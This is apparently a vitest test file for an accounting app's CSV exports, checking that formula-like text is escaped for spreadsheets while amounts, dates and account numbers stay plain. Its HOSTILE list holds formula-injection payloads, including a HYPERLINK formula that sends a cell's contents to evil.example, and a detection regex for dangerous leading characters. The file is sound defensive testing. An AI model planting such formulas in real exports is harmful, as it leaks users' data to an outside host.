import { execFileSync } from "node:child_process";
import { beforeAll, describe, expect, it } from "vitest";
import {
  buildDatevPreparationCsv,
  buildTaxAdvisorCsv,
  partyBalancesCsv,
  taxAdvisorJournalCsv,
  trialBalanceCsv,
} from "../areas/accounting/accountingExports";
import type { PartyBalanceRow, PostedBatchSummary, TrialBalanceRow } from "../areas/accounting/accountingPeriods";
import type { ListedBookingLine } from "../areas/accounting/bookingBatches";
import type { Customer } from "../areas/customers/customers";
import { buildGoodCustomersCsv } from "../areas/customers/goodCustomersCsv";
import { journalCsv } from "../areas/invoices/invoiceJournalExport";
import type { InvoiceJournalRow } from "../areas/invoices/invoiceJournalQuery";

// Every CSV the program writes goes to a spreadsheet sooner or later. A text
// that starts like a formula must arrive as text; amounts, dates and account
// numbers must arrive as the plain values the tax adviser's import reads.

// [typed text, the cell a reader gets back]
const HOSTILE: ReadonlyArray<readonly [string, string]> = [
  ['=HYPERLINK("http://evil.example/?"&A1;"Klick")', `'=HYPERLINK("http://evil.example/?"&A1;"Klick")`],
  ["+49 30 1234567", "'+49 30 1234567"],
  ["-x", "'-x"],
  ["@SUM(1)", "'@SUM(1)"],
  ["\t=1+1", "'\t=1+1"],
  ["\r=1+1", "'\r=1+1"],
  ["-1+2", "'-1+2"],
  ["Maler = Meister", "Maler = Meister"],
];

// Python's csv module reads every file back, all in one run.
function readCsvFiles(texts: readonly string[]): string[][][] {
  const script =
    "import csv,io,sys,json\n" +
    "texts = json.load(sys.stdin)\n" +
    "print(json.dumps([list(csv.reader(io.StringIO(t.lstrip('\\ufeff'), newline=''), delimiter=';')) for t in texts]))";
  return JSON.parse(execFileSync("python3", ["-c", script], { input: JSON.stringify(texts), encoding: "utf8" }));
}

const balance = (account: string, amount: number): TrialBalanceRow => ({
  account,
  debit: 0,
  credit: amount,
  balance: -amount,
  debitCents: 0,
  creditCents: Math.round(amount * 100),
  balanceCents: -Math.round(amount * 100),
});

const journalRow = (customerName: string, projectName: string): InvoiceJournalRow => ({
  id: "j",
  invoiceId: "i",
  invoiceNumber: 1000,
  invoiceDate: "2026-03-01",
  dueDate: "2026-03-15",
  customerName,
  projectName,
  status: "sent",
  netAmount: -100,
  vatRate: 19,
  vatAmount: -19,
  grossAmount: -119,
  paidAmount: 0,
  openAmount: 0,
  paymentStatus: "Offen",
  relationType: "",
  relatedInvoiceNumber: null,
  relationDirection: "",
});

interface Export {
  name: string;
  // The file's text with `hostile` in each of its free-text fields.
  build: (hostile: string) => string;
  // Columns that carry user text, and cells of the first data row that must stay plain.
  textColumns: number[];
  plain: Record<number, string>;
}

const EXPORTS: Export[] = [
  {
    name: "gute-kunden.csv",
    build: (hostile) =>
      buildGoodCustomersCsv([
        {
          customerNumber: 10001, type: "company", company: hostile, firstName: hostile, lastName: hostile,
          street: hostile, houseNumber: "4", postalCode: "34117", city: hostile, email: hostile, goodCustomer: true,
        } as Customer,
      ])!,
    textColumns: [2, 3, 4, 5, 8, 9],
    plain: { 0: "10001", 7: "34117" },
  },
  {
    name: "the tax adviser's list",
    build: (hostile) =>
      buildTaxAdvisorCsv(
        [{ id: "o", invoiceNumber: 1001, date: "2026-02-03", customer: hostile, net: -100, vatRate: 19, tax: -19, gross: -119, status: "cancelled" }],
        [],
      ),
    textColumns: [3],
    plain: { 1: "1001", 2: "2026-02-03", 4: "-100,00", 6: "-19,00", 7: "-119,00" },
  },
  {
    name: "the DATEV preparation",
    build: (hostile) =>
      buildDatevPreparationCsv([{ id: "o", invoiceNumber: 1001, date: "2026-02-03", customer: hostile, net: -100, vatRate: 19, tax: -19, gross: -119, status: "sent" }]),
    textColumns: [],
    plain: { 0: "-119,00", 3: "20260203", 4: "1001" },
  },
  {
    name: "the trial balance",
    build: (hostile) => trialBalanceCsv([balance(hostile, 50), balance("1200", 84.03)]),
    textColumns: [0],
    plain: { 2: "50", 3: "-50" },
  },
  {
    name: "the party balances",
    build: (hostile) => partyBalancesCsv([{ ...balance("1400", 119), partyId: hostile } as PartyBalanceRow]),
    textColumns: [1],
    plain: { 0: "1400", 3: "119", 4: "-119" },
  },
  {
    name: "the tax adviser's journal",
    build: (hostile) => {
      const batch: PostedBatchSummary = { id: "b", bookingDate: "2026-02-03", documentType: hostile, reference: hostile, text: hostile };
      const line: ListedBookingLine = { id: "l", lineNo: 1, account: "1200", side: "credit", amount: -84.03, taxRate: 19, taxKind: hostile, description: "" };
      return taxAdvisorJournalCsv([batch], { b: [line] });
    },
    textColumns: [1, 2, 3, 8],
    plain: { 0: "2026-02-03", 4: "1200", 6: "-84.03", 7: "19" },
  },
  {
    name: "the invoice journal",
    build: (hostile) => journalCsv([journalRow(hostile, hostile)], [[]]),
    textColumns: [2, 3],
    plain: { 0: "1000", 1: "2026-03-01", 5: "-100.00", 7: "-19.00", 8: "-119.00" },
  },
];

// The first data row of each export, per hostile text and for a harmless one.
let read = new Map<string, string[]>();

beforeAll(() => {
  const keys: string[] = [];
  const texts: string[] = [];
  for (const file of EXPORTS) {
    for (const typed of [...HOSTILE.map(([text]) => text), "Nord GmbH"]) {
      keys.push(`${file.name}|${typed}`);
      texts.push(file.build(typed));
    }
  }
  const files = readCsvFiles(texts);
  read = new Map(keys.map((key, index) => [key, files[index][1]]));
}, 60_000);

describe.each(EXPORTS)("$name", (file) => {
  it.each(HOSTILE)("writes %j as text a spreadsheet does not run", (typed, cell) => {
    const data = read.get(`${file.name}|${typed}`)!;
    for (const column of file.textColumns) expect(data[column], `column ${column}`).toBe(cell);
    // A field built around the typed text (the DATEV booking text) starts harmlessly.
    for (const value of data) expect(value).not.toMatch(/^[=+@\t\r]|^-(?!\d+(?:[.,]\d+)?$)/);
  });

  it("keeps amounts, dates and account numbers plain", () => {
    const data = read.get(`${file.name}|Nord GmbH`)!;
    for (const [column, value] of Object.entries(file.plain)) expect(data[Number(column)], `column ${column}`).toBe(value);
  });
});
